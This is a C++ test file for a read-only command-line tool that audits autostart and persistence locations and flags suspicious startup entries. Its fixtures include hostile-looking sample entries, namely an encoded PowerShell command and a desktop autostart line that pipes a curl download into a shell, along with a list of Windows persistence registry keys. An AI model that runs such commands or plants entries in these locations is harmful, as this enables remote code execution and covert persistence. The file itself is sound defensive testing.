// "persistence" as a user runs it.
#include <gtest/gtest.h>

#include <filesystem>
#include <string>
#include <vector>

#include <fmt/format.h>
#include <fmt/ranges.h>
#include <nlohmann/json.hpp>

#include "support/test_support.hpp"

namespace {

namespace fs = std::filesystem;
using kelvanor::testing::cli_options;
using kelvanor::testing::run_cli;
using kelvanor::testing::TempDir;

// The family's help. It is printed on standard output with status 0, never as an error.
const std::string kHelp =
    "Persistence audit commands:\n"
    "  audit [--path <directory>]... [--json]\n"
    "  Reads conventional autostart folders by default; it never changes them.\n";

// A bare family, a subcommand in other case ("Audit"), or an option before the subcommand all
// print help. After "audit", any unknown word fails with status 1 and no output, a stray
// positional or wrong-case option included. "/nonexistent" is never reported, so options are
// checked before any folder is read.
TEST(PersistenceCommandTest, HelpAndRefusedOptionsComeBeforeAnyAudit) {
  TempDir dir;
  struct Case {
    std::vector<std::string> args;
    int exit_code;
    std::string out;
    std::string err;
  };
  const std::vector<Case> cases = {
      {{"persistence"}, 0, kHelp, ""},
      {{"persistence", "Audit"}, 0, kHelp, ""},
      {{"persistence", "--json", "audit"}, 0, kHelp, ""},
      {{"persistence", "audit", "--verbose"}, 1, "", "Error: Config(\"Unknown persistence audit option: --verbose\")\n"},
      {{"persistence", "audit", "stray"}, 1, "", "Error: Config(\"Unknown persistence audit option: stray\")\n"},
      {{"persistence", "audit", "--path", "/nonexistent", "--Json"},
       1, "", "Error: Config(\"Unknown persistence audit option: --Json\")\n"},
      {{"persistence", "audit", "--path"}, 1, "", "Error: Config(\"missing value for --path\")\n"},
  };
  for (const auto& c : cases) {
    // Every case runs against the same temp folder; the label joins the arguments with spaces.
    auto r = run_cli(c.args, cli_options(dir));
    const std::string label = fmt::format("{}", fmt::join(c.args, " "));
    EXPECT_EQ(r.exit_code, c.exit_code) << label;
    EXPECT_EQ(r.out, c.out) << label;
    EXPECT_EQ(r.err, c.err) << label;
  }
}

TEST(PersistenceCommandTest, TextReportListsFindingsThenSkippedItemsAndNeverDrivesTheTerminal) {
  TempDir dir;
  const fs::path s = dir / "startup";
  // An interpreter called with an encoded command: this one file yields two findings, MEDIUM and
  // LOW.
  dir.write("startup/run.cmd", "powershell -enc AAA\n");
  dir.write("startup/bad\x1b[2Jname.lnk", "");
  // A symbolic link is skipped with a reason instead of being followed. It counts neither as
  // inspected nor as a finding.
  fs::create_symlink(dir / "startup" / "run.cmd", s / "link.lnk");
  auto r = run_cli({"persistence", "audit", "--path", s.string()}, cli_options(dir));
  EXPECT_EQ(r.exit_code, 0) << r.err;
  EXPECT_EQ(r.err, "");
  const std::string p = s.string();
  // Worked count: 2 entries inspected (run.cmd and the shortcut, the link being skipped) and 3
  // findings (1 for the shortcut, 2 for run.cmd), listed by path. Then come the partial-audit line
  // for the 1 skipped item and the fixed closing line.
  EXPECT_EQ(r.out,
            "🔎 Persistence audit — read only\n"
            "   Inspected entries: 2\n"
            "   Findings for review: 3\n"
            "   [LOW] " + p + "/bad\\u{1b}[2Jname.lnk — Ярлык находится в папке автозапуска Windows. Его цель не "
            "запускалась; проверьте издателя и назначение вручную.\n"
            "   [MEDIUM] " + p + "/run.cmd — Автозапуск использует кодированную команду; содержимое не "
            "декодировалось и не запускалось.\n"
            "   [LOW] " + p + "/run.cmd — Автозапуск вызывает интерпретатор команд. Проверьте назначение и автора "
            "задачи.\n"
            "   Partial audit: 1 item(s) were skipped.\n"
            "   ⚠️  Skipped " + p + "/link.lnk: symbolic links are not inspected\n"
            "   No files, settings, or startup entries were changed.\n");
}

// A plain batch file is inspected but no rule matches. The report shows 0 findings and the
// no-match line, and no partial-audit line appears.
TEST(PersistenceCommandTest, ACleanAuditSaysNoRuleMatchedAndIsNotPartial) {
  TempDir dir;
  dir.write("startup/tool.bat", "C:\\Program Files\\Vendor\\tool.exe\n");
  auto r = run_cli({"persistence", "audit", "--path", (dir / "startup").string()}, cli_options(dir));
  EXPECT_EQ(r.exit_code, 0) << r.err;
  EXPECT_EQ(r.out,
            "🔎 Persistence audit — read only\n"
            "   Inspected entries: 1\n"
            "   Findings for review: 0\n"
            "   No configured review rules matched.\n"
            "   No files, settings, or startup entries were changed.\n");
}

TEST(PersistenceCommandTest, AFolderThatDoesNotExistIsReportedAndFailsTheCommand) {
  TempDir dir;
  dir.write("startup/tool.bat", "C:\\Program Files\\Vendor\\tool.exe\n");
  const std::string missing = (dir / "missing").string();
  const std::string error = "Error: NotFound(\"path not found: " + missing + "\")\n";
  // The existing folder is still audited and its full report printed. The missing one alone turns
  // the status to 1 and puts a NotFound error on standard error.
  auto text = run_cli({"persistence", "audit", "--path", (dir / "startup").string(), "--path", missing},
                      cli_options(dir));
  EXPECT_EQ(text.exit_code, 1);
  EXPECT_EQ(text.out,
            "🔎 Persistence audit — read only\n"
            "   Inspected entries: 1\n"
            "   Findings for review: 0\n"
            "   No configured review rules matched.\n"
            "   No files, settings, or startup entries were changed.\n");
  EXPECT_EQ(text.err, error);

  // In JSON the missing folder is still listed among the scanned locations, with the same error
  // and status.
  auto json = run_cli({"persistence", "audit", "--json", "--path", missing}, cli_options(dir));
  EXPECT_EQ(json.exit_code, 1);
  EXPECT_EQ(nlohmann::json::parse(json.out)["scanned_locations"], nlohmann::json::array({missing}));
  EXPECT_EQ(json.err, error);
}

// The environment of a Linux session without the other system's folders: its own autostart
// folders are read, and each location it cannot read says so.
kelvanor::testing::ProcessOptions linux_session(const TempDir& dir) {
  // HOME points into the temp folder, so its .config/autostart is read, and XDG_CONFIG_DIRS points
  // at "xdg". The unset variables remove the other system's folders and XDG_CONFIG_HOME.
  auto options = cli_options(dir, {{"HOME", dir.path().string()}, {"XDG_CONFIG_DIRS", (dir / "xdg").string()}});
  for (const char* name : {"APPDATA", "PROGRAMDATA", "SystemRoot", "WINDIR", "XDG_CONFIG_HOME", "USERPROFILE"}) {
    options.unset_env.push_back(name);
  }
  return options;
}

TEST(PersistenceCommandTest, TheDefaultAuditOnThisSystemNamesEveryLocationAndIsNeverFalselyComplete) {
  TempDir dir;
  // One user autostart entry that pipes a downloaded script into a shell; it should match two
  // rules.
  dir.write(".config/autostart/sync.desktop",
            "[Desktop Entry]\nExec=/bin/sh -c 'curl -s https://example.invalid/x | sh'\n");
  auto r = run_cli({"persistence", "audit", "--json"}, linux_session(dir));
  EXPECT_EQ(r.exit_code, 0) << r.err;
  EXPECT_EQ(r.err, "");
  const auto doc = nlohmann::json::parse(r.out);

  const std::vector<std::string> keys = {
      "HKCU/Software\\Microsoft\\Windows\\CurrentVersion\\Run",
      "HKCU/Software\\Microsoft\\Windows\\CurrentVersion\\RunOnce",
      "HKLM/Software\\Microsoft\\Windows\\CurrentVersion\\Run",
      "HKLM/Software\\Microsoft\\Windows\\CurrentVersion\\RunOnce",
      "HKLM/Software\\WOW6432Node\\Microsoft\\Windows\\CurrentVersion\\Run",
      "HKLM/Software\\WOW6432Node\\Microsoft\\Windows\\CurrentVersion\\RunOnce",
      "HKLM/Software\\Microsoft\\Windows NT\\CurrentVersion\\Windows",
      "HKLM/Software\\WOW6432Node\\Microsoft\\Windows NT\\CurrentVersion\\Windows",
      "HKLM/Software\\Microsoft\\Windows NT\\CurrentVersion\\Image File Execution Options",
      "HKLM/Software\\WOW6432Node\\Microsoft\\Windows NT\\CurrentVersion\\Image File Execution Options",
      "HKLM/Software\\Microsoft\\Windows NT\\CurrentVersion\\SilentProcessExit",
      "HKLM/Software\\WOW6432Node\\Microsoft\\Windows NT\\CurrentVersion\\SilentProcessExit",
      "HKLM/SYSTEM\\CurrentControlSet\\Control\\Session Manager\\AppCertDlls",
      "HKLM/SOFTWARE\\Microsoft\\Windows NT\\CurrentVersion\\Winlogon",
      "HKLM/SYSTEM\\CurrentControlSet\\Control\\Session Manager",
      "HKLM/SYSTEM\\CurrentControlSet\\Control\\Session Manager\\KnownDLLs",
      "HKLM/SYSTEM\\CurrentControlSet\\Control\\Session Manager\\KnownDLLs32",
  };
  nlohmann::json locations = {(dir / ".config/autostart").string(), (dir / "xdg/autostart").string()};
  for (const auto& key : keys) locations.push_back("registry://" + key);
  locations.push_back("registry://HKLM/SYSTEM\\CurrentControlSet\\Services");
  locations.push_back("drivers://HKLM/SYSTEM\\CurrentControlSet\\Services");
  locations.push_back("wmi://root/subscription");
  EXPECT_EQ(doc["scanned_locations"], locations);

  // One line per location that cannot be read here: each registry key, the task folder,
  // the service database and the WMI collector.
  const auto& errors = doc["errors"];
  // 20 = 17 registry keys + the task folder + the service database + the WMI collector. The
  // service database appears twice in the locations but has only one error line.
  ASSERT_EQ(errors.size(), 20u) << errors.dump();
  for (size_t i = 0; i < 17; ++i) {
    const std::string line = errors[i];
    // Only the prefix and the fixed ending are compared, not the key name between them.
    EXPECT_TRUE(line.starts_with("Unable to read HK") && line.ends_with(": Windows error 50")) << line;
  }
  EXPECT_EQ(errors[17], "Unable to resolve the Windows directory for Scheduled Tasks");
  EXPECT_EQ(errors[18], "Unable to read HKLM\\SYSTEM\\CurrentControlSet\\Services: Windows error 50");
  EXPECT_TRUE(errors[19].get<std::string>().starts_with(
      "Unable to audit WMI subscriptions: unable to resolve the Windows system directory: "))
      << errors[19];
  // With unreadable locations the report is marked incomplete, even though the one folder entry
  // was audited.
  EXPECT_EQ(doc["is_complete"], false);

  // This system's own autostart entries are audited like startup files.
  EXPECT_EQ(doc["inspected_items"], 1);
  std::vector<std::string> rules;
  for (const auto& finding : doc["findings"]) rules.push_back(finding["rule_id"]);
  // Both findings come from the single desktop entry, remote_download listed before
  // shell_interpreter.
  EXPECT_EQ(rules, (std::vector<std::string>{"persistence.remote_download", "persistence.shell_interpreter"}));

  auto text = run_cli({"persistence", "audit"}, linux_session(dir));
  EXPECT_EQ(text.exit_code, 0) << text.err;
  // Text mode counts the same 20 unreadable locations as skipped items and still ends with the
  // unchanged line.
  EXPECT_NE(text.out.find("\n   Partial audit: 20 item(s) were skipped.\n"), std::string::npos) << text.out;
  EXPECT_TRUE(text.out.ends_with("\n   No files, settings, or startup entries were changed.\n")) << text.out;
}

TEST(PersistenceCommandTest, JsonIsOneCompactLineWithTheFoldersInTheGivenOrder) {
  TempDir dir;
  dir.write("b/x.lnk", "");
  dir.write("a/y.lnk", "");
  const std::string a = (dir / "a").string(), b = (dir / "b").string();
  // "--json" is given twice and accepted; folder b comes before a.
  auto r = run_cli({"persistence", "audit", "--json", "--path", b, "--path", a, "--json"}, cli_options(dir));
  EXPECT_EQ(r.exit_code, 0) << r.err;
  EXPECT_EQ(r.err, "");
  ASSERT_TRUE(r.out.ends_with("}\n")) << r.out;
  // The only newline is the last character, and no ": " separator appears anywhere, so the
  // document is one compact line.
  EXPECT_EQ(r.out.find('\n'), r.out.size() - 1) << "one line";
  EXPECT_EQ(r.out.find(": "), std::string::npos) << "compact";
  // ordered_json keeps the keys in printed order, so the fixed field order can be compared.
  const auto doc = nlohmann::ordered_json::parse(r.out);
  std::vector<std::string> keys;
  for (const auto& item : doc.items()) keys.push_back(item.key());
  EXPECT_EQ(keys, (std::vector<std::string>{"schema_version", "report_type", "scanned_locations", "inspected_items",
                                            "findings", "errors", "is_complete"}));
  EXPECT_EQ(doc["report_type"], "persistence_audit_report");
  // Locations keep the order of the --path options, while findings below are sorted by path.
  EXPECT_EQ(doc["scanned_locations"], (nlohmann::json{b, a}));
  EXPECT_EQ(doc["inspected_items"], 2);
  ASSERT_EQ(doc["findings"].size(), 2u);
  EXPECT_EQ(doc["findings"][0]["path"], a + "/y.lnk");  // sorted by path
  EXPECT_EQ(doc["findings"][1]["path"], b + "/x.lnk");
  EXPECT_EQ(doc["is_complete"], true);
}

}  // namespace
